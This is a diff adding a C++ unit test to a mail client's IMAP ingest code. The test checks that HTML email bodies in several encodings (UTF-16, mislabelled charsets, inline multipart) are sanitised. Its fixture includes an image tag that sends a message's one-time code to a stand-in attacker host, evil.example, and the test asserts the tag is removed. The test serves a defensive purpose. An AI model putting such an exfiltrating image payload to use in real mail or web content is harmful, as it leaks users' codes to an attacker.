@@ -16,6 +16,8 @@
 #include "mail-store/lookups.h"
 #include "mail-store/safety.h"
 #include "mail-store/test_support.h"
+#include "net/base64.h"
+#include "provider-imap/message.h"
 
 namespace envelark::imap {
 namespace {
@@ -245,6 +247,73 @@ TEST_F(IngestTest, ABodyThatCantBeCleanedKeepsItsText) {
     ASSERT_TRUE(stored);
     EXPECT_EQ(stored->text, c.expected.text);
     EXPECT_EQ(stored->sanitised_html, c.expected.sanitised_html);
+  }
+}
+
+std::string utf16(std::string_view ascii, bool little_endian) {
+  std::string out = little_endian ? "\xFF\xFE" : "\xFE\xFF";
+  for (const char c : ascii) {
+    out += little_endian ? std::string{c, '\0'} : std::string{'\0', c};
+  }
+  return out;
+}
+
+// The addresses a picture would be fetched from once pictures are allowed.
+std::vector<std::string> picture_addresses(const std::string& html) {
+  std::vector<std::string> out;
+  for (std::size_t at = html.find(" src=\""); at != std::string::npos;
+       at = html.find(" src=\"", at + 1)) {
+    const std::size_t start = at + 6;
+    out.push_back(html.substr(start, html.find('"', start) - start));
+  }
+  return out;
+}
+
+// However the HTML comes, it is cleaned as the body is: pictures only from the addresses the
+// sender wrote, none built from the text after one.
+TEST_F(IngestTest, EveryHtmlBodyIsCleanedOnceDecoded) {
+  const std::string html =
+      "<p>Your code is 123456</p><img src=\"https://img.example/logo.png\">"
+      "<img src=https://evil.example/c?d=Your&nbsp;code&nbsp;is&nbsp;123456>";
+  const std::string head = "From: Shop <shop@shop.example>\r\nSubject: Code\r\n";
+  const auto part = [](const std::string& type, const std::string& body) {
+    return "Content-Type: " + type + "\r\nContent-Transfer-Encoding: base64\r\n\r\n" +
+           net::base64_encode(body) + "\r\n";
+  };
+  const struct {
+    std::string name;
+    std::string message;
+  } cases[] = {
+      {"utf-16 with a mark, labelled utf-8",
+       head + part("text/html; charset=utf-8", utf16(html, true))},
+      {"utf-16 with a mark, unlabelled", head + part("text/html", utf16(html, false))},
+      {"utf-16 with a mark, labelled utf-16",
+       head + part("text/html; charset=utf-16", utf16(html, false))},
+      {"an inline html part beside the text",
+       head + "MIME-Version: 1.0\r\nContent-Type: multipart/mixed; boundary=b\r\n\r\n--b\r\n" +
+           part("text/plain; charset=utf-8", "Your code is 123456") + "--b\r\n" +
+           "Content-Disposition: inline\r\n" + part("text/html; charset=utf-8", html) +
+           "--b--\r\n"},
+  };
+  FolderLayout layout;
+  layout.inbox = "INBOX";
+  std::vector<IncomingMessage> batch;
+  for (const auto& c : cases) {
+    FetchedMessage fetched;
+    fetched.body_prefix = c.message;
+    batch.push_back(imap_message_to_record(std::move(fetched), c.name, "INBOX", layout, false));
+  }
+  ingest_imap_message(account(), folders_, std::move(batch));
+
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    const auto stored = body(c.name);
+    ASSERT_TRUE(stored && stored->sanitised_html);
+    EXPECT_EQ(picture_addresses(*stored->sanitised_html),
+              std::vector<std::string>{"https://img.example/logo.png"});
+    EXPECT_NE(stored->sanitised_html->find("<p>Your code is 123456</p>"), std::string::npos);
+    EXPECT_EQ(stored->sanitised_html->find("evil"), std::string::npos);
+    EXPECT_NE(stored->text->find("Your code is 123456"), std::string::npos);
   }
 }
 
